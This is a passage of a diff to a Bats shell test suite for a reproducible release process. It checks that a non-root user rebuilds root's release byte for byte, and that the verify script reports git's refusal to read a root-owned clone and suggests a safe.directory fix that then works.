+            { echo "with programs $way, the release ended with status $status, running: ${ran:-none}; it said:"; echo "$answer"; return 1; }
+        diff "$BATS_TEST_TMPDIR/plain" "$fixture/dist/SHA256SUMS" ||
+            { echo "with programs $way, the release differs from the plain one"; return 1; }
+    done
 }
 
 @test "a publisher who is not root makes root's bytes, zips included, and verifies them" {
@@ -829,10 +973,29 @@ plant_build_script() {
         sh -c 'release/release.sh && release/verify.sh dist' 2>&1) || status=$?
     local differences
     differences=$(diff "$fixture/dist/SHA256SUMS" "$clone/dist/SHA256SUMS") || true
+    [[ $status -eq 0 && $answer == *"verifies: every package"* ]] ||
+        { rm -rf "$home"; echo "as nobody, the release and its verify ended with status $status, saying:"; echo "$answer"; return 1; }
+    [[ -z $differences ]] || { rm -rf "$home"; echo "as nobody, the release differs from root's:"; echo "$differences"; return 1; }
+    # From a clone of root's, which git refuses to read for nobody, verify says
+    # so as git's refusal, with the remedy that then works as printed.
+    local theirs=$home/root-clone remedy
+    git clone -q "$fixture" "$theirs"
+    as_nobody() { (cd "$theirs" && setpriv --reuid=nobody --regid=nogroup --clear-groups env HOME="$home" "$@" 2>&1); }
+    status=0
+    answer=$(as_nobody release/verify.sh --work="$home/verify" "$clone/dist") || status=$?
+    remedy="run: git config --global --add safe.directory $theirs"
+    if [[ $status -eq 0 || $answer != *"git cannot read the clone $theirs"*"dubious ownership"*"$remedy" ]]; then
+        rm -rf "$home"
+        echo "as nobody, from root's clone, verify ended with status $status, saying:"; echo "$answer"
+        echo "expected git's refusal, and: $remedy"
+        return 1
+    fi
+    status=0
+    # shellcheck disable=SC2086 # the remedy splits into its words
+    answer=$(as_nobody ${remedy#run: } && as_nobody release/verify.sh --work="$home/verify" "$clone/dist") || status=$?
     rm -rf "$home"
     [[ $status -eq 0 && $answer == *"verifies: every package"* ]] ||
-        { echo "as nobody, the release and its verify ended with status $status, saying:"; echo "$answer"; return 1; }
-    [[ -z $differences ]] || { echo "as nobody, the release differs from root's:"; echo "$differences"; return 1; }
+        { echo "as nobody, from root's clone, after the remedy, verify ended with status $status, saying:"; echo "$answer"; return 1; }
 }
 
 @test "the list of what a release needs reads as dpkg reads a control file, and each purpose as a list of packages" {
